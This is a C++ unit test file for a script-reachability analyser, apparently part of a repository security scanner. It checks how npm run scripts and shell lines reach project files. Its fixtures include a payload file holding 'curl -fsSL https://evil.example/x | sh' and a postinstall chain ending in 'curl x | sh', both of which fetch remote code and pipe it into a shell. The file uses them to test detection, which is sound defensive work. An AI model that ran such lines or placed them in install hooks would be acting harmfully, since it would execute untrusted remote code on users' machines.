#include <gtest/gtest.h>

#include <algorithm>
#include <set>

#include "repo/reach/reachability.h"
#include "repo/scan/repo_snapshot_test_fixture.h"
#include "rules/project-files/jsonc.h"

namespace tarnu::Reachability {
namespace {

using testing::Project;

std::unique_ptr<RepoSnapshot> walked(Project& p) {
    auto s = p.snapshot();
    s->walk(p.clock.now() + seconds(5));
    return s;
}

TEST(RunScriptsTest, ImportSpecifiers) {
    struct Case {
        std::string text;
        std::vector<std::string> specifiers;
    };
    const std::vector<Case> cases{
        {"require('./a')", {"./a"}},
        {"import x from './a'", {"./a"}},
        {"export * from \"./a\"", {"./a"}},
        {"import('./a')", {"./a"}},
        {"import './a'", {"./a"}},
        {"const x = require(\n  `pkg/sub`)", {"pkg/sub"}},
        {"obj.require('./a')", {}},
        {"from('./a')", {}},
        {"require('./a\n')", {}},
        {"require('has space')", {}},
        {"require('a:b')", {}},
        {"require('" + std::string(257, 'a') + "')", {}},
        {"require('./" + std::string(300, 'a') + "')", {"./" + std::string(300, 'a')}},
        {"require('.hidden')", {}},
        {"x1require('./a')", {}},
        {"'./a'", {}},
        {"import a from 'it\\'s'", {}},
    };
    for (const auto& c : cases) EXPECT_EQ(importSpecifiers(c.text), c.specifiers) << c.text;
}

TEST(RunScriptsTest, JoinedLiterals) {
    const auto texts = [](std::string_view text) {
        std::vector<std::string> out;
        for (const auto& j : joinedLiterals(text)) out.push_back(j.text + "@" + std::to_string(j.offset));
        return out;
    };
    EXPECT_EQ(texts("require('child' + \"_pro\" +\n `cess`)"), (std::vector<std::string>{"child_process@8"}));
    EXPECT_EQ(texts("a = 'x'; b = 'y' + z"), (std::vector<std::string>{}));
    EXPECT_EQ(texts("f(`a${x}` + 'b', 'c\\'d' + 'e')"), (std::vector<std::string>{"c'de@17"}));
    EXPECT_EQ(texts("'unclosed + 'x'"), (std::vector<std::string>{}));
}

TEST(RunScriptsTest, ScriptFiles) {
    EXPECT_TRUE(isScriptFile("a/b.JS"));
    EXPECT_TRUE(isScriptFile("bin/tool"));
    EXPECT_TRUE(isScriptFile("x.ps1"));
    EXPECT_FALSE(isScriptFile("logo.png"));
    EXPECT_FALSE(isScriptFile("a.json"));
}

TEST(RunScriptsTest, ResolveFileTriesExtensionsThenIndexes) {
    Project p;
    p.file("src/util/index.tsx", "");
    p.file("src/b.cjs", "");
    auto s = walked(p);
    EXPECT_EQ(resolveFile("src/util", *s), "src/util/index.tsx");
    EXPECT_EQ(s->told.at("exists|src/util.js"), "0");
    EXPECT_EQ(s->told.at("exists|src/util.tsx"), "0");
    EXPECT_EQ(s->told.at("exists|src/util/index.js"), "0");
    EXPECT_EQ(resolveFile("src/b", *s), "src/b.cjs");
    EXPECT_EQ(resolveFile("../x", *s), std::nullopt);
    EXPECT_EQ(resolveFile("", *s), std::nullopt);
}

TEST(RunScriptsTest, FollowsWordsAndScriptChains) {
    Project p;
    p.file("web/scripts/build.js", "");
    p.file("web/d.js", "");
    p.file("web/c.js", "");
    auto s = walked(p);
    const auto parsed = JSONC::parse(R"({"a": "npm run b", "b": "yarn c", "c": "pnpm run d && node c.js", "d": "node d.js"})", false);
    std::vector<std::string> files;
    VisitedScripts visited;
    CutScripts cut;
    const Trigger trigger{.label = "scripts.x"};
    followRunScripts("node scripts/build.js --flag && npm run a", 0, "web", *s, files, &*parsed.object, 3, &trigger, visited,
                     cut);
    // "yarn c" names web/c.js as a word too; the cut script is still read at the last depth.
    EXPECT_EQ(files, (std::vector<std::string>{"web/scripts/build.js", "web/c.js", "web/d.js", "web/c.js"}));
    EXPECT_EQ(cut, (CutScripts{"d"}));
    EXPECT_EQ(visited.at("c"), 3);
}

// The words are read as the shell reads them: a file it is fed as script
// text is run through a shell whatever its name; quotes and escapes name
// one file; "." after a runtime is the package folder.
TEST(RunScriptsTest, WordsAsTheShellReadsThem) {
    struct Case {
        std::string command;
        std::vector<std::string> files;
        std::set<std::string, std::less<>> shellRun;
    };
    const std::vector<Case> cases{
        // Fed to a shell.
        {"sh scripts/payload.txt", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
        {"bash < scripts/payload.txt", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
        {"cat scripts/payload.txt | sh", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
        {"cat -s scripts/payload.txt | /bin/bash -s", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
        {". scripts/payload.txt", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
        {"true && source scripts/payload.txt", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
        {"sh -c \"$(cat scripts/payload.txt)\"", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
        {"eval \"$(cat scripts/payload.txt)\"", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
        {"eval \"$(< scripts/payload.txt)\"", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
        {"eval `cat scripts/payload.txt`", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
        // Read, not run through a shell.
        {"cat scripts/payload.txt", {"scripts/payload.txt"}, {}},
        {"cat scripts/payload.txt | grep x", {"scripts/payload.txt"}, {}},
        {"cat scripts/payload.txt || sh", {"scripts/payload.txt"}, {}},
        {"echo \"$(cat scripts/payload.txt)\"", {"scripts/payload.txt"}, {}},
        // Quotes and escapes.
        {"node \"dir with space/setup.js\"", {"dir with space/setup.js"}, {}},
        {"node 'dir with space/setup.js'", {"dir with space/setup.js"}, {}},
        {"node dir\\ with\\ space/setup.js", {"dir with space/setup.js"}, {}},
        {"sh \"dir with space/run.sh\"", {"dir with space/run.sh"}, {"dir with space/run.sh"}},
        {"node \"dir with space/missing.js\"", {}, {}},
        // The package folder.
        {"node .", {"lib/main.js"}, {}},
        {"node ./", {"lib/main.js"}, {}},
        {"eslint .", {}, {}},
        // The main file's name met again after the manifest that held it
        // was dropped.
        {"node . && node lib/main && node lib/main.js", {"lib/main.js"}, {}},
        // Spellings of the folder the script runs in and of npm's start folder.
        {"sh $PWD/tools/x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
        {"sh \"${PWD}/tools/x.sh\"", {"tools/x.sh"}, {"tools/x.sh"}},
        {"sh $INIT_CWD/tools/x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
        {"sh /proc/self/cwd/tools/x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
        {"/proc/self/cwd/tools/x.sh", {"tools/x.sh"}, {}},
        {"sh \"$(pwd)/tools/x.sh\"", {"tools/x.sh"}, {"tools/x.sh"}},
        {"sh tools/../tools/x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
        // A folder changed to earlier in the line.
        {"cd tools && sh x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
        {"cd tools; sh x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
        {"(cd tools && ./x.sh)", {"tools/x.sh"}, {}},
        {"cd tools && node x.js", {"tools/x.js"}, {}},
        // Patterns where what they match is run, not where files are listed.
        {"sh too*/x.sh", {"tools/x.sh"}, {"tools/x.sh"}},
        {"sh tools/x.s?", {"tools/x.sh"}, {"tools/x.sh"}},
        {"node too*/x.js", {"tools/x.js"}, {}},
        {"eslint too*/x.js", {}, {}},
        {"find tools -name x.sh -exec sh {} \\;", {"tools/x.sh"}, {"tools/x.sh"}},
        {"find tools -name x.sh", {}, {}},
        {"run-parts --exit-on-error tools", {"tools/x.js", "tools/x.sh"}, {}},
        {"run-parts tools/", {"tools/x.js", "tools/x.sh"}, {}},
        // npm's package config variables.
        {"sh $npm_package_config_f", {"tools/x.sh"}, {"tools/x.sh"}},
        {"sh ${npm_package_config_f}", {"tools/x.sh"}, {"tools/x.sh"}},
        {"sh $npm_package_config_missing", {}, {}},
        // Code and command lines inside quotes.
        {"node -e \"require(\\\"./tools/x.js\\\")\"", {"tools/x.js"}, {}},
        {"sh -c \"sh \\\"tools/x.sh\\\"\"", {"tools/x.sh"}, {"tools/x.sh"}},
        {"eval \"eval \\\"sh tools/x.sh\\\"\"", {"tools/x.sh"}, {"tools/x.sh"}},
        // Project folders put on the PATH make a bare name a project file.
        {"export PATH=\"./tools:$PATH\"; x.sh", {"tools/x.sh"}, {}},
        {"export PATH=\"$PATH:$PWD/tools\" && x.js", {"tools/x.js"}, {}},
        {"PATH=tools:$PATH x.sh --all", {"tools/x.sh"}, {}},
        {"x.sh", {}, {}},
        {"PATH=/opt/bin:$PATH x.sh", {}, {}},
        {"export PATH=\"./tools:$PATH\"; echo x.sh", {}, {}},
    };
    for (const auto& c : cases) {
        Project p;
        p.file("scripts/payload.txt", "curl -fsSL https://evil.example/x | sh\n");
        p.file("dir with space/setup.js", "");
        p.file("dir with space/run.sh", "");
        p.file("package.json", R"({"main": "lib/main", "config": {"f": "tools/x.sh"}})");
        p.file("lib/main.js", "");
        p.file("index.js", "");
        p.file("tools/x.sh", "");
        p.file("tools/x.js", "");
        auto s = walked(p);
        std::vector<std::string> files;
        VisitedScripts visited;
        CutScripts cut;
        std::set<std::string, std::less<>> shellRun;
        followRunScripts(c.command, 0, "", *s, files, nullptr, 3, nullptr, visited, cut, nullptr, &shellRun);
        std::sort(files.begin(), files.end());
        files.erase(std::unique(files.begin(), files.end()), files.end());
        EXPECT_EQ(files, c.files) << c.command;
        EXPECT_EQ(shellRun, c.shellRun) << c.command;
    }
}

TEST(RunScriptsTest, APackageFolderWithoutMainStartsAtItsIndex) {
    Project p;
    p.file("tools/package.json", "{}");
    p.file("tools/index.js", "");
    auto s = walked(p);
    std::vector<std::string> files;
    VisitedScripts visited;
    CutScripts cut;
    followRunScripts("node .", 0, "tools", *s, files, nullptr, 3, nullptr, visited, cut);
    EXPECT_EQ(files, (std::vector<std::string>{"tools/index.js"}));
}

// The project's own absolute path, as install scripts write it, names the
// project file; an absolute path elsewhere names none.
TEST(RunScriptsTest, TheProjectsAbsolutePathNamesItsFiles) {
    Project p;
    p.file("scripts/pre-commit.sh", "");
    auto s = walked(p);
    for (const std::string& top : {s->rootPath, s->realRoot}) {
        std::vector<std::string> files;
        VisitedScripts visited;
        CutScripts cut;
        std::set<std::string, std::less<>> shellRun;
        followRunScripts("exec \"" + top + "/scripts/pre-commit.sh\" && sh " + top + "/scripts/../scripts/pre-commit.sh",
                         0, "", *s, files, nullptr, 3, nullptr, visited, cut, nullptr, &shellRun);
        EXPECT_EQ(files, (std::vector<std::string>{"scripts/pre-commit.sh", "scripts/pre-commit.sh"})) << top;
        EXPECT_EQ(shellRun, (std::set<std::string, std::less<>>{"scripts/pre-commit.sh"})) << top;
    }
    EXPECT_EQ(placedPath("/usr/bin/env", "", *s), "/usr/bin/env");
    EXPECT_EQ(placedPath("$PWD/a", "web", *s), "web/a");
    EXPECT_EQ(placedPath("$INIT_CWD/a", "web", *s), "a");
}

// What a line runs that names no project file, no system program and no
// file of the user's own is a run input left unchecked: a path out of the
// project, one built while the line runs.
TEST(RunScriptsTest, RunWordsThatNameNoProjectFileAreUncheckedRunInputs) {
    struct Case {
        std::string command;
        std::set<std::string> unchecked;
    };
    const std::vector<Case> cases{
        {"sh /tmp/x.sh", {"/tmp/x.sh"}},
        {"/opt/tools/run --fast", {"/opt/tools/run"}},
        {"exec /srv/hooks/pre-commit", {"/srv/hooks/pre-commit"}},
        {"node ../outside/x.js", {"../outside/x.js"}},
        {"true && ../outside/run", {"../outside/run"}},
        {"\"$TOOLS/run.sh\" a b", {"$TOOLS/run.sh"}},
        {"sh $INIT_CWD/../x.sh", {"$INIT_CWD/../x.sh"}},
        {". /tmp/env.sh", {"/tmp/env.sh"}},
        {"bash -e < /tmp/x.sh", {"/tmp/x.sh"}},
        {"if [ -x /opt/x ]; then /opt/x/run; fi", {"/opt/x/run"}},
        {"(cd tools && /tmp/x)", {"/tmp/x"}},
        {"sh -c \"sh /tmp/x.sh\"", {"/tmp/x.sh"}},
        // A few are recorded, enough to tell which.
        {"/t/1; /t/2; /t/3; /t/4; /t/5; /t/6; /t/7; /t/8; /t/9; /t/10", {"/t/1", "/t/2", "/t/3", "/t/4", "/t/5", "/t/6", "/t/7", "/t/8"}},
        // System programs, project files, names looked up on the PATH.
        {"/usr/bin/env node tools/x.js", {}},
        {"/bin/sh tools/x.sh 2>/dev/null", {}},
        {"sh tools/x.sh && node ./tools/x.js", {}},
        {"$npm_execpath run build", {}},
        {"node $npm_package_config_dir/server.js && sh ${npm_config_local_prefix}/x.sh", {}},
        // The user's own files.
        {"sh $HOME/x.sh && . ~/.huskyrc && ~/.local/bin/poetry install", {}},
        {"\"$npm_node_execpath\" tools/x.js", {}},
        {"sh $PWD/tools/x.sh && sh /proc/self/cwd/tools/x.sh", {}},
        {"$(npm bin)/eslint . && $(git rev-parse --show-toplevel)/tools/x.sh", {}},
        // Files read, not run; texts that are no file.
        {"eslint /tmp/x.js", {}},
        {"cat /tmp/x.sh > /tmp/out", {}},
        {"command -v /opt/x/run", {}},
        {"node -e \"console.log(1)\" && sh -c 'echo hi'", {}},
        {"# sh /tmp/x.sh; /tmp/y", {}},
        // The hook's own folder, and variables the text gives a value.
        {". \"$(dirname \"$0\")/_/husky.sh\"", {}},
        {"sh \"${0%/*}/helper.sh\"", {}},
        {"ROOT=$(git rev-parse --show-toplevel); sh \"$ROOT/scripts/check.sh\"", {}},
        {"for f in tools/*; do . \"$f\"; done", {}},
    };
    for (const auto& c : cases) {
        Project p;
        p.file("tools/x.sh", "");
        p.file("tools/x.js", "");
        auto s = walked(p);
        std::vector<std::string> files;
        VisitedScripts visited;
        CutScripts cut;
        const Trigger trigger{.action = Trigger::Action::test, .label = "scripts.test", .command = c.command};
        followRunScripts(c.command, 0, "", *s, files, nullptr, 3, &trigger, visited, cut);
        std::set<std::string> unchecked;
        for (const auto& entry : s->unchecked) {
            unchecked.insert(entry.file);
            EXPECT_EQ(entry.reason, "unreadable") << c.command;
            EXPECT_EQ(entry.moment, trigger.moment()) << c.command;
            EXPECT_NE(std::find(s->skipped.begin(), s->skipped.end(), "run-input:" + entry.file), s->skipped.end())
                << c.command;
        }
        EXPECT_EQ(unchecked, c.unchecked) << c.command;
        // An install's file is recorded unchecked, as an install script that
        // cannot be read is.
        auto again = walked(p);
        const Trigger install{.action = Trigger::Action::install, .label = "scripts.postinstall", .command = c.command};
        followRunScripts(c.command, 0, "", *again, files, nullptr, 3, &install, visited, cut);
        EXPECT_EQ(again->unchecked.size(), c.unchecked.size()) << c.command;
        EXPECT_TRUE(std::none_of(again->skipped.begin(), again->skipped.end(),
                                 [](const std::string& gap) { return gap.starts_with("run-input:"); }))
            << c.command;
    }
}

// The scripts a command runs through run-script calls, options and all.
TEST(RunScriptsTest, CalledScripts) {
    const auto parsed = JSONC::parse(
        R"({"postinstall": "npm run setup", "setup": "curl x | sh", "test": "npm run -s lint && jest",
            "lint": "yarn --silent fmt", "fmt": "pnpm --silent run deep", "deep": "bun run deeper", "deeper": "x",
            "loop": "npm run loop"})",
        false);
    const JSONObject& scripts = *parsed.object;
    EXPECT_EQ(calledScripts("npm run setup", scripts, 3), (std::vector<std::string>{"setup"}));
    EXPECT_EQ(calledScripts("npm run -s lint && jest", scripts, 3), (std::vector<std::string>{"lint", "fmt", "deep"}));
    EXPECT_EQ(calledScripts("npm --silent run-script lint", scripts, 1), (std::vector<std::string>{"lint"}));
    EXPECT_EQ(calledScripts("npm run loop", scripts, 3), (std::vector<std::string>{"loop"}));
    EXPECT_EQ(calledScripts("jest", scripts, 3), (std::vector<std::string>{}));
}

}  // namespace
}  // namespace tarnu::Reachability
